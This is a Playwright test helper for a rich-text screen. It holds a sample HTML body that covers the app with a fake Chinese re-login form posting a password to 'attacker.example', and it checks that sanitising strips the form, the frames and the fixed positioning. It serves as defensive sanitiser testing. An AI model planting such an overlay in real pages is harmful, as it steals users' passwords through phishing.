// A rich-text body that tries to take over the app: a fixed cover holding a form that posts a
// password to another host, and the check that a rich-text screen shows none of it.
import { expect, type Locator, type Page } from '@playwright/test'

export const COVERING_FORM =
  '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:#fff;color:red">' +
  '<form action="http://attacker.example/steal" method="post"><p>请重新登录</p>' +
  '<input name="pw" type="password"><textarea></textarea><select><option>1</option></select>' +
  '<button type="submit">登录</button></form>' +
  '<iframe src="http://attacker.example/"></iframe><object data="x.swf"></object><embed src="x.swf">' +
  '<a href="http://attacker.example/more">更多</a></div>'

/** The body keeps the text but no control, frame or placing style, links open outside, and the header is on top. */
export async function expectNoCover(page: Page, body: Locator): Promise<void> {
  await expect(body).toContainText('请重新登录')
  expect(await body.locator('form, input, button, textarea, select, iframe, object, embed').count()).toBe(0)
  expect(await body.locator('[style*="position"], [style*="fixed"], [style*="z-index"], style').count()).toBe(0)
  const link = body.getByText('更多')
  await expect(link).toHaveAttribute('target', '_blank')
  await expect(link).toHaveAttribute('rel', /noopener/)
  const header = page.getByTestId('screen-header')
  const onTop = await header.evaluate((el) => {
    const r = el.getBoundingClientRect()
    const hit = document.elementFromPoint(r.left + r.width / 2, r.top + r.height / 2)
    return hit !== null && el.contains(hit)
  })
  expect(onTop).toBe(true)
}
